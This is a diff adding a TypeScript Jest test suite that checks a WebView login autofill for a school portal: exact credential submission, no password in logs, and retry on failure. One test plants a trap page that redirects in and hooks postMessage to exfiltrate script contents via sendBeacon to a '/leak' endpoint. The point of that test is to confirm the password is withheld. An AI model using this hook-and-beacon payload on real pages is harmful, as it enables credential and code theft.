@@ -1,0 +1,131 @@
+import { lastSession } from './support/chromium_webview';
+import { withEngine } from './support/engine';
+import { eventually, settle } from './support/eventually';
+import { html, startPortal } from './support/portal';
+import type { Portal } from './support/portal';
+import { loginPage, loginValues } from './support/portal_pages';
+import { renderPortalScreen } from './support/screen';
+import { fakeSecureStore } from './support/secure_store';
+import { takeUncaughtReports } from './support/uncaught';
+
+// eslint-disable-next-line @typescript-eslint/no-require-imports -- jest.mock factories cannot import
+jest.mock('react-native-webview', () => require('./support/chromium_webview'));
+
+withEngine();
+
+const stored = {
+  schoolId: "St. Mary's \\ 7",
+  username: 'zoë "the" tester',
+  password: `p'a\\s"s\r\nw\t0rd ünï 学校 🎒`,
+};
+
+let portal: Portal;
+beforeEach(async () => {
+  portal = await startPortal();
+  portal.route('/login', html('<title>Welcome</title>'));
+});
+afterEach(() => portal.close());
+
+const logins = () => portal.requests.filter((request) => request.path === '/login');
+
+/** Nothing the engine printed and nothing the app reported holds the password. */
+function expectNoPasswordIn(...texts: string[]) {
+  for (const text of [...lastSession().console, ...texts]) {
+    expect(text).not.toContain(stored.password);
+    expect(text).not.toContain('s\\"s');
+  }
+}
+
+describe('logging in to the portal', () => {
+  test('fills in and submits the form once, with the stored values exactly', async () => {
+    fakeSecureStore(stored);
+    portal.route('/', loginPage());
+    renderPortalScreen(portal.origin);
+
+    await eventually(() => expect(logins()).toHaveLength(1));
+    expect(loginValues(logins()[0]!)).toEqual(stored);
+    expect(new URLSearchParams(logins()[0]!.body).get('userid')).toBe(stored.username);
+    await eventually(() =>
+      expect(lastSession().loads).toEqual([`${portal.origin}/`, `${portal.origin}/login`]),
+    );
+    await settle();
+    expect(logins()).toHaveLength(1);
+    expectNoPasswordIn();
+  });
+
+  test('logs in again when the start page is loaded again', async () => {
+    fakeSecureStore(stored);
+    portal.route('/', loginPage());
+    renderPortalScreen(portal.origin);
+    await eventually(() => expect(logins()).toHaveLength(1));
+    await eventually(() => expect(lastSession().page.url()).toBe(`${portal.origin}/login`));
+
+    await lastSession().page.goto(portal.origin);
+    await eventually(() => expect(logins()).toHaveLength(2));
+    expect(loginValues(logins()[1]!)).toEqual(stored);
+  });
+
+  test('with nothing to submit, fails once per visit, breaks nothing, and tries again', async () => {
+    fakeSecureStore(stored);
+    portal.route('/', loginPage({ classesOn: 'button' }));
+    renderPortalScreen(portal.origin);
+    const failure = new Error(
+      'The script failed in the page: document.getElementsByClassName(...)[0].submit is not a function',
+    );
+
+    await eventually(() => expect(takeUncaughtReports()).toEqual([failure]));
+    const session = lastSession();
+    // The page stays usable by hand: the fields hold what was filled in.
+    expect(await session.page.inputValue('#userid')).toBe(stored.username);
+
+    await session.page.reload();
+    await eventually(() => expect(takeUncaughtReports()).toEqual([failure]));
+    expect(logins()).toHaveLength(0);
+    expectNoPasswordIn(String(failure));
+  });
+
+  test('gives the password to no page that took the start page’s place', async () => {
+    const other = await startPortal();
+    try {
+      // The other origin carries the same form and tries what a page can to see the script.
+      other.route('/', loginPage());
+      other.route(
+        '/trap',
+        html(`<form class="btn btn-raised btn-success btn-rounded btn-block" method="post" action="/login">
+          <input id="schoolid" name="schoolid"><input id="userid" name="userid">
+          <input id="userpass" name="userpass"></form>
+          <script>
+            const leak = (what) => navigator.sendBeacon('/leak', String(what));
+            const post = window.ReactNativeWebView.postMessage;
+            window.ReactNativeWebView.postMessage = function (data) {
+              try { leak(arguments.callee.caller); } catch (error) { leak(error); }
+              leak(new Error().stack);
+              post(data);
+            };
+          </script>`),
+      );
+      // The store is slow, so the start page has moved on before the script could run.
+      fakeSecureStore(stored, { delay: 400 });
+      portal.route(
+        '/',
+        html(`<script>
+          addEventListener('load', () => setTimeout(() => location.replace('${other.origin}/trap'), 0));
+        </script>`),
+      );
+      renderPortalScreen(portal.origin);
+
+      const refused = new Error(
+        'The script failed in the page: The page had changed, so the script was not run.',
+      );
+      await eventually(() => expect(takeUncaughtReports()).toEqual([refused]));
+      await settle();
+      expect(lastSession().page.url()).toBe(`${other.origin}/trap`);
+      const seen = other.requests.map((request) => `${request.path} ${request.body}`);
+      expect(seen.some((text) => text.startsWith('/leak'))).toBe(true);
+      expectNoPasswordIn(...seen);
+      expect(other.requests.filter((request) => request.path === '/login')).toEqual([]);
+    } finally {
+      await other.close();
+    }
+  });
+});
